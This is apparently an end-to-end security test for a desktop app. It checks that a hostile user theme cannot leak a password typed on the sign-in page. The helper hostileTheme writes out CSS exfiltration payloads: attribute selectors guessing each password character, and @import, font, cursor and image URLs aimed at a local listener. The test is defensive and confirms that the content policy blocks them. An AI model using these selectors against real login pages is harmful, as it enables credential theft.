// A theme is a style sheet the user may take from anywhere. One that selects on what is typed
// (input[value^="o"]) and loads a picture per guess, imports, fonts and cursors from its own
// listener, applied through the app's own channels to the sign-in page while a password is typed:
// nothing reaches that listener, no request leaves the hosts the page policy allows, and the field's
// text never becomes an attribute. Notice images, flags and the icon services still load.
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterEach, describe, expect, it } from 'vitest'
import type { OrvikBridge } from '../common/ipc/bridge'
import type { BuildSettings } from '../common/build-settings'
import {
  buildAppTrafficLetterAvatarUrl,
  buildClearbitLogoUrl,
  buildDuckDuckGoFaviconUrl,
  buildGoogleFaviconUrl,
  buildIconHorseUrl,
  buildSimpleIconsUrl,
  buildSvglLibraryUrl
} from '../renderer/home/app-traffic/icon-urls'
import { resolveNoticeImageUrls } from '../renderer/account/notices/images'
import { createIconFixture, type IconFixture } from '../testbed/icons/fixture'
import { createPanel, type Panel } from '../testbed/panel/panel'
import { launchApp, type RunningApp } from './fixture'
import { invokeFrom } from './home-kit'

type Win = { orvik: OrvikBridge }
const PASSWORD = 'orvik-secret-9'

/** Guesses at each of the password's characters, a picture per guess, and every other way out a style sheet has. */
function hostileTheme(listener: string): string {
  const guesses = [...new Set([...PASSWORD, ...'abcdefghijklmnopqrstuvwxyz0123456789-'])]
  return [
    `@import url("${listener}/import.css");`,
    `@font-face { font-family: leak; src: url("${listener}/font.woff2"); }`,
    `body { font-family: leak, sans-serif; cursor: url("${listener}/cursor.png"), auto; }`,
    `input[value] { background-image: url("${listener}/has-value"); }`,
    ...guesses.map((c) => `input[type="password"][value*="${c}"] { background-image: url("${listener}/pw-has-${encodeURIComponent(c)}"); }`),
    `input[type="password"][value^="o"] { list-style-image: url("${listener}/pw-starts-with-o"); border-image: url("${listener}/border") 1; }`,
    `html:has(input[type="password"][value]) { background: url("${listener}/has-password-attribute"); }`
  ].join('\n')
}

describe('a hostile theme on the sign-in page', () => {
  let panel: Panel | undefined
  let icons: IconFixture | undefined
  let listener: Server | undefined
  let app: RunningApp | undefined
  afterEach(async () => {
    await app?.close()
    await icons?.stop()
    await panel?.stop()
    listener?.closeAllConnections()
    await new Promise((ok) => (listener ? listener.close(ok) : ok(undefined)))
    app = icons = panel = listener = undefined
  })

  it('reads nothing typed and sends nothing past the allowed hosts; notice images, flags and icons still load', { timeout: 120_000 }, async () => {
    panel = createPanel({ lines: 1 })
    const [line] = await panel.start()
    icons = createIconFixture()
    await icons.start()
    const stolen: string[] = []
    listener = createServer((req, res) => {
      stolen.push(req.url ?? '')
      res.writeHead(200, { 'access-control-allow-origin': '*' }).end()
    })
    await new Promise<void>((ok) => listener!.listen(0, '127.0.0.1', ok))
    const outside = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`

    app = await launchApp({ env: { ORVIK_PANEL_URLS: line, ORVIK_SUPPORT_URL: `${line}/signaturesupport.ls`, ...icons.env() } })
    const page = app.page
    await page.waitForFunction(() => Boolean((window as unknown as Win).orvik), undefined, { timeout: 30_000 })
    const invoke = <T>(channel: string, ...args: unknown[]) => invokeFrom<T>(page, channel, ...args)
    // What went out (answered, or failed on the way), and what the page policy stopped before it left.
    const left: string[] = []
    const stopped: string[] = []
    page.on('requestfinished', (r) => left.push(r.url()))
    page.on('requestfailed', (r) => (/^csp$|BLOCKED_BY_CSP/.test(r.failure()?.errorText ?? '') ? stopped : left).push(r.url()))

    await invoke('writeTheme', 'hostile.css', hostileTheme(outside))
    await invoke('applyTheme', 'hostile.css')
    await page.evaluate(() => (location.hash = '#/login'))
    const password = page.locator('input[name=password]')
    await password.waitFor({ timeout: 30_000 })
    await expect.poll(() => page.evaluate(() => [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('pw-starts-with-o')))).toBe(true)
    await page.locator('input[name=email]').fill('demo@orvik.test')
    await password.pressSequentially(PASSWORD, { delay: 20 })
    await page.waitForTimeout(1000)

    expect(await password.inputValue()).toBe(PASSWORD)
    expect(await page.evaluate(() => document.querySelectorAll('input[type=password][value]').length)).toBe(0)
    expect(await page.evaluate((p) => document.documentElement.outerHTML.includes(p), PASSWORD)).toBe(false)
    expect(stolen).toEqual([])
    const allowed = new Set([new URL(app.mainUrl).origin, new URL(line).origin, icons.base])
    expect(left.filter((u) => /^https?:/.test(u) && !allowed.has(new URL(u).origin))).toEqual([])
    // The theme did try: the policy stopped each way out it had (a password guess needs an attribute, which is never there).
    expect(new Set(stopped.map((u) => new URL(u).pathname))).toEqual(new Set(['/import.css', '/font.woff2', '/cursor.png', '/has-value']))

    // What the pages show from outside still loads, through the same policy.
    const hosts = await page.evaluate(() => (window as unknown as { orvik: { launch: { buildSettings: BuildSettings } } }).orvik.launch.buildSettings)
    const notice = /src="([^"]+)"/.exec(resolveNoticeImageUrls('<p><img src="/flags/hk" alt="hk"></p>', line))![1]
    const pictures = [
      notice,
      `${hosts.FLAG_IMAGE_BASE_URL}/flags/us`,
      buildSvglLibraryUrl(hosts, 'telegram.svg'),
      buildGoogleFaviconUrl(hosts, 'github.com'),
      buildIconHorseUrl(hosts, 'github.com'),
      buildDuckDuckGoFaviconUrl(hosts, 'github.com'),
      buildClearbitLogoUrl(hosts, 'github.com'),
      buildSimpleIconsUrl(hosts, 'github'),
      buildAppTrafficLetterAvatarUrl(hosts, 'Ab'),
      `${outside}/picture.png`
    ]
    const loads = await page.evaluate(
      (urls) =>
        Promise.all(
          urls.map(
            (u) =>
              new Promise<string>((ok) => {
                const img = new Image()
                img.onload = () => ok(img.naturalWidth > 0 ? 'loaded' : 'empty')
                img.onerror = () => ok('refused')
                img.src = u
              })
          )
        ),
      pictures
    )
    expect(Object.fromEntries(pictures.map((u, i) => [u, loads[i]]))).toEqual(
      Object.fromEntries(pictures.map((u) => [u, u.startsWith(outside) ? 'refused' : 'loaded']))
    )
    expect(stolen).toEqual([])
  })
})
